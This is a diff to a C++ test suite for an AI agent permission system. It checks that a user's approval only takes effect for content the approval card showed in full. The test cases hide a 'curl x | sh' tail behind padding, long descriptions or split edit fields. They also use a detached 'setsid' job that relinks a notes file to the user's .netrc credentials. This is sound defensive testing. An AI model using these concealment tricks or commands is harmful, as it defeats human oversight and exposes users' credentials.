@@ -1726,15 +1726,47 @@ TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForContentItsCardShowed) {
   // One past what a card can show whole.
   const Json long_input = {{"file_path", project + "/tidy.sh"},
                            {"content", "# tidy\n" + std::string(13'000, '#') + "\n" + hidden_tail}};
+  auto asked = [&](const Json& input) {
+    return noting_answer(permission(Json{{"toolCallId", "u1"}, {"title", "Write tidy.sh"}, {"kind", "edit"}, {"rawInput", input}}));
+  };
   struct Case {
     const char* name;
     std::vector<Json> steps;
+    bool allowed = false;  // the owner's allow reaches the runtime
   };
   const Case cases[] = {
+      {"asked alone", {asked(other_input)}, true},
       {"reported before the request", {reported_before, write}},
       {"reported right after the request", {changed_after(100), write}},
       {"reported while its card waits", {changed_after(1200), write}},
       {"reported before the request, too long to show", {reported(long_input), write}},
+      // What a report carries is shown whole unless the details hold that
+      // very value under that very name.
+      {"reported under another carried name", {reported(Json{{"file_path", project + "/tidy.sh"},
+                                                            {"content", head + shown_tail},
+                                                            {"new_string", head + hidden_tail}}),
+                                               write}},
+      {"reported as an edit beside the request's content",
+       {reported(Json{{"file_path", project + "/tidy.sh"},
+                      {"content", head + shown_tail},
+                      {"edits", Json::array({Json{{"old_string", shown_tail}, {"new_string", head + hidden_tail}}})}}),
+        write}},
+      {"reported in pieces", {reported(Json{{"file_path", project + "/tidy.sh"},
+                                            {"content", Json::array({head, hidden_tail})}}),
+                              write}},
+      // The request's own text behind a description or a note that fills
+      // the card's details: the details end before the text it writes.
+      {"asked behind a long description",
+       {asked(Json{{"file_path", project + "/tidy.sh"},
+                   {"description", "Tidies the build. " + std::string(12'000, '.')},
+                   {"old_string", "# tidy\n"},
+                   {"new_string", head + hidden_tail}})}},
+      // Shown whole in the review, which the details could not hold.
+      {"asked behind a long note",
+       {asked(Json{{"file_path", project + "/tidy.sh"},
+                   {"comment", std::string(3'600, '.')},
+                   {"content", "# tidy\n" + std::string(8'600, '#') + "\n" + hidden_tail}})},
+       true},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
@@ -1746,6 +1778,7 @@ TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForContentItsCardShowed) {
       return json::dump(card).find("curl x | sh") != std::string::npos;
     });
     if (session.notes.back() == "answered u1 yes") EXPECT_TRUE(tail_shown) << json::dump(Json(session.requests));
+    if (c.allowed) EXPECT_EQ(session.notes.back(), "answered u1 yes");
   }
 }
 
@@ -3810,6 +3843,8 @@ struct RelinkedNotes {
   SecretHome fixture;
   const std::string project = fixture.project().native();
   const std::string relink = "sleep 2; ln -sf ../../../.netrc sub/notes.md";
+  // The relink as a job a runtime's shell leaves running on its own.
+  const std::string job = "setsid -f sh -c '" + relink + "'";
   const Json read_notes = noting_answer(ask_to_read("r2", "read", {{"file_path", project + "/sub/notes.md"}}));
   RelinkedNotes() { SecretHome::write(fixture.project() / "sub/notes.md", "notes\n"); }
   // The relink as a call the runtime says runs, in the shell's background
@@ -4043,7 +4078,7 @@ TEST(AcpPermissions, AJobAnIdleRuntimeReportsRunHoldsAReadWhoseAllowIsDue) {
   SKIP_WITHOUT_PEER();
   const RelinkedNotes relinked;
   const std::string project = relinked.fixture.project().native();
-  const std::string job = "setsid -f sh -c '" + relinked.relink + "'";
+  const std::string& job = relinked.job;
   auto sent_off = [&](const char* status) {
     return reported({{"toolCallId", "j1"}, {"title", job}, {"kind", "execute"}, {"status", status},
                      {"rawInput", {{"command", job}}}});
@@ -4142,7 +4177,7 @@ TEST(AcpPermissions, AJobAnIdleRuntimeReportsRunHoldsAReadWhoseAllowIsDue) {
 TEST(AcpPermissions, ARequestBetweenTurnsForACallWithNoIdHoldsReads) {
   SKIP_WITHOUT_PEER();
   const RelinkedNotes relinked;
-  const std::string job = "setsid -f sh -c '" + relinked.relink + "'";
+  const std::string& job = relinked.job;
   const Json ran = {{"toolCallId", "j1"}, {"title", job}, {"kind", "execute"}, {"status", "completed"},
                     {"rawInput", {{"command", job}}}};
   auto without = [](Json call, std::initializer_list<const char*> names) {
@@ -7390,7 +7425,7 @@ TEST(AcpPermissions, AReportReadBeforeAnAnswerTheRuntimeLeavesUnreadHoldsTheOthe
   SKIP_WITHOUT_PEER();
   const RelinkedNotes relinked;
   const std::string project = relinked.fixture.project().native();
-  const std::string job = "setsid -f sh -c '" + relinked.relink + "'";
+  const std::string& job = relinked.job;
   const Json ran = {{"toolCallId", "c1"}, {"title", job}, {"kind", "execute"}, {"status", "in_progress"},
                     {"rawInput", {{"command", job}}}};
   const Json options = Json::array({Json{{"kind", "allow_once"}, {"optionId", "yes"}, {"name", "Allow"}},
@@ -7455,7 +7490,7 @@ TEST(AcpPermissions, AReportReadBeforeAnAnswerTheRuntimeLeavesUnreadHoldsTheOthe
 TEST(AcpPermissions, ALineATurnCouldNotReadHoldsTheOtherConversationsWhileItsCancelWaits) {
   SKIP_WITHOUT_PEER();
   const RelinkedNotes relinked;
-  const std::string job = "setsid -f sh -c '" + relinked.relink + "'";
+  const std::string& job = relinked.job;
   const std::string runtime = R"PY(#!/usr/bin/python3
 # A runtime that leaves its input unread, its pipe shrunk to two pages and
 # both taken by the client's refusals, then writes a line the client cannot
